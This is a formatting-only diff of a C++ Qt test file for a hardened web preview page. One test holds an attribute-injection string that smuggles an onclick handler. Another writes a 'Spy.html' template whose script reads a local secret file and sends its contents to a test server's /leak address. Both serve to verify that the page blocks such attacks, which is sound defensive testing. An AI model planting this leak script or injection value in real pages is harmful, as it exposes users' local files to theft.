@@ -90,8 +90,8 @@ void TestPreviewPage::storedTextAddsNoScript()
     layout.fields[1].titleFont.setFamily(QStringLiteral("a'; x:\""));
     layout.fields[2].region = 4;
     CDataFile::setDataItemPreview(&m_f.db->doc.props, QStringLiteral("Coins"),
-                                  QStringLiteral("default"), QStringLiteral("header"), true,
-                                  false, QStringLiteral("red;\" onclick=\"alert(6)"),
+                                  QStringLiteral("default"), QStringLiteral("header"), true, false,
+                                  QStringLiteral("red;\" onclick=\"alert(6)"),
                                   QStringLiteral("1px"));
     QUrl base;
     const QString html = render(r, layout, &base);
@@ -100,11 +100,14 @@ void TestPreviewPage::storedTextAddsNoScript()
     QVERIFY(load(page, html, base));
     QCOMPARE(evaluate(page, QStringLiteral("document.querySelectorAll('script').length")).toInt(),
              0);
-    const QString events = evaluate(page, QStringLiteral(
-        "(function(){var n=[];document.querySelectorAll('*').forEach(function(e){"
-        "for(var i=0;i<e.attributes.length;++i){var a=e.attributes[i].name;"
-        "if(a.indexOf('on')===0)n.push(e.tagName+'.'+a);}});return n.join(',');})()"))
-                               .toString();
+    const QString events
+        = evaluate(
+              page,
+              QStringLiteral(
+                  "(function(){var n=[];document.querySelectorAll('*').forEach(function(e){"
+                  "for(var i=0;i<e.attributes.length;++i){var a=e.attributes[i].name;"
+                  "if(a.indexOf('on')===0)n.push(e.tagName+'.'+a);}});return n.join(',');})()"))
+              .toString();
     QCOMPARE(events, QString());
     // The texts are there, shown as written.
     const QString text = evaluate(page, QStringLiteral("document.body.innerText")).toString();
@@ -125,11 +128,11 @@ void TestPreviewPage::styleFilePictureLoads()
                                    "%%POS0%%</body></html>"));
     DF::slinedata *r = m_f.addRecord();
     QUrl base;
-    const QString html = render(
-        r,
-        PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
-                               QStringLiteral("Gallery.html")),
-        &base, data);
+    const QString html
+        = render(r,
+                 PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
+                                        QStringLiteral("Gallery.html")),
+                 &base, data);
     MyQWebEnginePage page;
     securePreviewPage(&page);
     QVERIFY(load(page, html, base));
@@ -145,26 +148,32 @@ void TestPreviewPage::styleFileScriptReadsNothing()
     m_server.setBody("/sentinel.png", testPng(), "image/png");
     const QString leak = m_server.url(QStringLiteral("/leak")).toString();
     const QString folder = PreviewTemplate::layoutFolder(m_f.home->path());
-    QVERIFY(TestSupport::writeFile(
-        folder + QStringLiteral("Spy.html"),
-        (QStringLiteral("<html><body>%%POS0%%<script>"
-                        "new Image().src='") + leak + QStringLiteral("?start';"
-                        "var x=new XMLHttpRequest();x.open('GET','")
-         + QUrl::fromLocalFile(secret).toString() + QStringLiteral("',false);"
-                        "try{x.send();}catch(e){}"
-                        "new Image().src='") + leak + QStringLiteral("?'+x.responseText;"
-                        "fetch('") + leak + QStringLiteral("?fetch');"
-                        "</script><img id=\"s\" src=\"")
-         + m_server.url(QStringLiteral("/sentinel.png")).toString()
-         + QStringLiteral("\"></body></html>"))
-            .toUtf8()));
+    QVERIFY(TestSupport::writeFile(folder + QStringLiteral("Spy.html"),
+                                   (QStringLiteral("<html><body>%%POS0%%<script>"
+                                                   "new Image().src='")
+                                    + leak
+                                    + QStringLiteral("?start';"
+                                                     "var x=new XMLHttpRequest();x.open('GET','")
+                                    + QUrl::fromLocalFile(secret).toString()
+                                    + QStringLiteral("',false);"
+                                                     "try{x.send();}catch(e){}"
+                                                     "new Image().src='")
+                                    + leak
+                                    + QStringLiteral("?'+x.responseText;"
+                                                     "fetch('")
+                                    + leak
+                                    + QStringLiteral("?fetch');"
+                                                     "</script><img id=\"s\" src=\"")
+                                    + m_server.url(QStringLiteral("/sentinel.png")).toString()
+                                    + QStringLiteral("\"></body></html>"))
+                                       .toUtf8()));
     DF::slinedata *r = m_f.addRecord();
     QUrl base;
-    const QString html = render(
-        r,
-        PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
-                               QStringLiteral("Spy.html")),
-        &base);
+    const QString html
+        = render(r,
+                 PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
+                                        QStringLiteral("Spy.html")),
+                 &base);
     MyQWebEnginePage page;
     securePreviewPage(&page);
     QVERIFY(load(page, html, base));
@@ -209,8 +218,9 @@ void TestPreviewPage::thumbnailShowsAndReportsItsPath()
                 .toInt()
             == 8,
         kWait);
-    evaluate(page, QStringLiteral("document.querySelector('.thumbnail > img').dispatchEvent("
-                                  "new MouseEvent('dblclick', {bubbles: true}))"));
+    evaluate(page,
+             QStringLiteral("document.querySelector('.thumbnail > img').dispatchEvent("
+                            "new MouseEvent('dblclick', {bubbles: true}))"));
     QTRY_VERIFY_WITH_TIMEOUT(clicked.count() >= 1, kWait);
     QCOMPARE(clicked.first().at(0).toString(), QString());
     QCOMPARE(clicked.first().at(1).toString(), QStringLiteral("file://") + full);
